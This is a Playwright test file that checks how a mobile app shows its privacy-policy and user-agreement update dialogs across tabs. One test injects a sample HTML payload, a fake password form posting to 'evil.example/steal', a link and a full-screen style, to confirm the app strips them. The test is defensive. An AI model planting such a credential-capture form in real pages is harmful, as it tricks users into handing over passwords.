/*
 * Checks the agreement-update dialogs that the app's tabs show to a dealer who accepted older
 * versions. Nearly every test opens the app through one helper that supplies a token and stored
 * user data, so no login page is passed, and finds dialogs by tab route and title. The privacy
 * dialog comes first and the user agreement follows its acceptance; some tests also record the
 * agreement calls to prove that order. Recorders, stubbed replies and gateway switches that
 * concern the first check must be in place before the app opens, because the home tab starts
 * checking at once.
 */
import type { Page } from '@playwright/test'
import { test, expect } from './fixtures'
import { agreementChainEnds, dragDown, nextFrames } from './homeHelpers'

// 13800000008 accepted older versions of both agreements: every tab's check offers the newer ones.
const PHONE = '13800000008'
const HOME = 'pages/index/index'
const MESSAGES = 'pages/message/message'
const API = '/kivo-county-agent-app/'

/**
 * Several tabs can be in the document at the same time, each with its own dialogs, so every dialog
 * lookup is confined to the section of one route.
 */
const tab = (page: Page, route: string) => page.locator(`section[data-route="${route}"]`)
const dialogOn = (page: Page, route: string, title: string) =>
  tab(page, route).locator('.zq-protocol-confirm').filter({ hasText: title })
const privacyOn = (page: Page, route: string) => dialogOn(page, route, '隐私协议更新提示')
const userOn = (page: Page, route: string) => dialogOn(page, route, '用户协议更新提示')

/** Agreement calls in the order they were sent. */
function agreementCalls(page: Page): string[] {
  const calls: string[] = []
  page.on('request', (r) => {
    const at = r.url().indexOf(API + 'countyAgentProtocol/')
    if (at < 0) return
    const name = r.url().slice(at + API.length + 'countyAgentProtocol/'.length)
    // Both agreements are checked through the same path, so the kind from the body is added to
    // tell them apart: a check with protocolKind 3 is recorded as "check 3". Other calls are
    // recorded by the rest of their path.
    calls.push(name === 'checkProtocolVersion' ? `check ${r.postDataJSON()?.protocolKind}` : name)
  })
  return calls
}

async function openAsDealer(page: Page, app: any, gateway: any): Promise<void> {
  // Keep the replacement reminder out of the way of the agreement dialogs.
  await gateway.dev('/__dev/switch', {
    path: 'countyAgentSubstitutePopup/getByAgentId',
    code: 1000,
    message: '无',
  })
  // The token and the stored state go in together with the opening, so the app starts signed in on
  // its home tab.
  await app.open(undefined, {
    token: await app.tokenFor(PHONE),
    storage: { appStoreState: JSON.stringify({ my: { userInfo: { id: 1008, agentIdentity: 1 } } }) },
  })
}

test.describe('agreement updates on the tabs', () => {
  test('the privacy policy comes first, the user agreement only after it was accepted', async ({
    app,
    gateway,
    page,
  }) => {
    const calls = agreementCalls(page)
    await openAsDealer(page, app, gateway)
    await expect(privacyOn(page, HOME)).toBeVisible()
    await expect(userOn(page, HOME)).toBeHidden()
    // what changed, as separate lines
    expect(await privacyOn(page, HOME).locator('.zq-protocol-confirm__text').innerHTML()).toContain('<br>')
    await privacyOn(page, HOME).getByRole('button', { name: '同意' }).click()
    await expect(privacyOn(page, HOME)).toBeHidden()
    await expect(userOn(page, HOME)).toBeVisible()
    await userOn(page, HOME).getByRole('button', { name: '同意' }).click()
    await expect(userOn(page, HOME)).toBeHidden()
    // The whole sequence is compared, so an early check of the user agreement, a repeated call or
    // a missing one would fail here.
    expect(calls).toEqual(['check 3', 'agreeLatestUserPrivacyProtocol', 'check 1', 'agreeLatestUserProtocol'])
  })

  test('the change text is shown as prose only: no link, form, input or style of its own', async ({
    app,
    gateway,
    page,
  }) => {
    // Mixes wanted content, the paragraph, the link's words and the bold list item, with things
    // that must not get through: a fixed-position style, a form with a password input, and a link
    // target.
    const dialogText =
      '<p style="position:fixed;inset:0">第一条</p><form action="https://evil.example/steal">' +
      '<input type="password" placeholder="请输入密码"><button>确认</button></form>' +
      '<a href="https://evil.example">详情</a><ul><li><b>第二条</b></li></ul>'
    // Set before the app opens so that the first check already gets this text. The pattern looks
    // at the path only, so checks of either kind receive the same reply.
    await page.route(`**${API}countyAgentProtocol/checkProtocolVersion`, (r) =>
      r.fulfill({
        json: { code: 200, message: '', data: { dialogText, protocolUrl: '', protocolName: '' } },
      }),
    )
    await openAsDealer(page, app, gateway)
    const text = privacyOn(page, HOME).locator('.zq-protocol-confirm__text')
    await expect(text).toContainText('第一条')
    await expect(text).toContainText('详情')
    await expect(text.locator('li b')).toHaveText('第二条')
    // The text was awaited first; without that, a count of zero would also hold for a dialog still
    // empty.
    await expect(text.locator('form, input, button, a, [style]')).toHaveCount(0)
  })

  test('a long change text scrolls inside the dialog while the page beneath stays put', async ({
    app,
    gateway,
    page,
  }) => {
    // Sixty lines are meant to be taller than the text box; if they all fitted, scrollTop would
    // stay at 0 and the check below would fail.
    const dialogText = Array.from({ length: 60 }, (_, i) => `第${i + 1}条变化`).join('\n')
    await page.route(`**${API}countyAgentProtocol/checkProtocolVersion`, (r) =>
      r.fulfill({
        json: { code: 200, message: '', data: { dialogText, protocolUrl: '', protocolName: '' } },
      }),
    )
    await openAsDealer(page, app, gateway)
    const text = privacyOn(page, HOME).locator('.zq-protocol-confirm__text')
    await expect(text).toBeVisible()
    // a finger moving up over the text scrolls it
    await dragDown(page, text, -120)
    await expect.poll(() => text.evaluate((e) => e.scrollTop)).toBeGreaterThan(0)
    // The second drag starts on the figures of the page under the dialog. Two frames' worth of
    // settling comes before the reading, so a scroll that did happen would show in scrollTop.
    await dragDown(page, tab(page, HOME).locator('.figures'), -200)
    await nextFrames(page)
    expect(
      await tab(page, HOME)
        .locator('.vm-page__body')
        .evaluate((e) => e.scrollTop),
    ).toBe(0)
  })

  test('refusing quits without sending anything', async ({ app, gateway, page }) => {
    const calls = agreementCalls(page)
    await openAsDealer(page, app, gateway)
    await privacyOn(page, HOME).getByRole('button', { name: '拒绝' }).click()
    // The counter may not exist until the first exit, hence the fallback to 0; the poll then waits
    // for exactly one.
    await expect.poll(() => page.evaluate(() => window.__exitCalls ?? 0)).toBe(1)
    expect(calls).toEqual(['check 3'])
  })

  test('an acceptance the gateway refuses shows its message and keeps the dialog', async ({
    app,
    gateway,
    page,
  }) => {
    await openAsDealer(page, app, gateway)
    await expect(privacyOn(page, HOME)).toBeVisible()
    // With times: 1 only the first acceptance is refused. The second tap on the same dialog gets
    // the normal reply and leads on to the user agreement.
    await gateway.dev('/__dev/switch', {
      path: 'countyAgentProtocol/agreeLatestUserPrivacyProtocol',
      code: 1000,
      message: '同意失败，请重试',
      times: 1,
    })
    await privacyOn(page, HOME).getByRole('button', { name: '同意' }).click()
    await expect(page.getByText('同意失败，请重试')).toBeVisible()
    await expect(privacyOn(page, HOME)).toBeVisible()
    await expect(userOn(page, HOME)).toBeHidden()
    await privacyOn(page, HOME).getByRole('button', { name: '同意' }).click()
    await expect(userOn(page, HOME)).toBeVisible()
  })

  test('accepting on one tab closes the same dialog on the others', async ({ app, gateway, page }) => {
    await openAsDealer(page, app, gateway)
    await expect(privacyOn(page, HOME)).toBeVisible()
    // Opens the messages tab while the home tab's dialog is still unanswered, so that both tabs
    // hold the privacy dialog at once.
    await page.evaluate((u) => window.__stack!.open(u), '/' + MESSAGES)
    await expect(privacyOn(page, MESSAGES)).toBeVisible()
    await privacyOn(page, MESSAGES).getByRole('button', { name: '同意' }).click()
    await expect(userOn(page, MESSAGES)).toBeVisible()
    // toBeHidden also passes for an element that does not exist, so the count first shows that the
    // home tab's dialog is still in the document and was really closed.
    await expect(privacyOn(page, HOME)).toHaveCount(1)
    await expect(privacyOn(page, HOME)).toBeHidden()
    // the home tab asks again on its next show, now for the user agreement
    await page.evaluate((u) => window.__stack!.open(u), '/' + HOME)
    await expect(userOn(page, HOME)).toBeVisible()
    await expect(privacyOn(page, HOME)).toBeHidden()
  })

  test('the home tab waits while an update is offered and starts again when it is dismissed', async ({
    app,
    gateway,
    page,
  }) => {
    // Offers an optional update: isForced is 0, and the test later dismisses the dialog with
    // "以后再说".
    await page.route(`**${API}version/checkVersion`, (r) =>
      r.fulfill({
        json: {
          code: 0,
          message: '',
          data: { downloadLink: 'https://download.velmora.example/a.apk', isForced: 0 },
        },
      }),
    )
    await openAsDealer(page, app, gateway)
    const update = page.locator('.update-dialog')
    await expect(update).toBeVisible()
    // The check's run ends without a dialog while the update is offered.
    await agreementChainEnds(page)
    await expect(privacyOn(page, HOME)).toBeHidden()
    await update.getByRole('button', { name: '以后再说' }).click()
    // Nothing is reopened or reloaded in between, so the dialog can only come from the check
    // starting again on dismissal.
    await expect(privacyOn(page, HOME)).toBeVisible()
  })
})
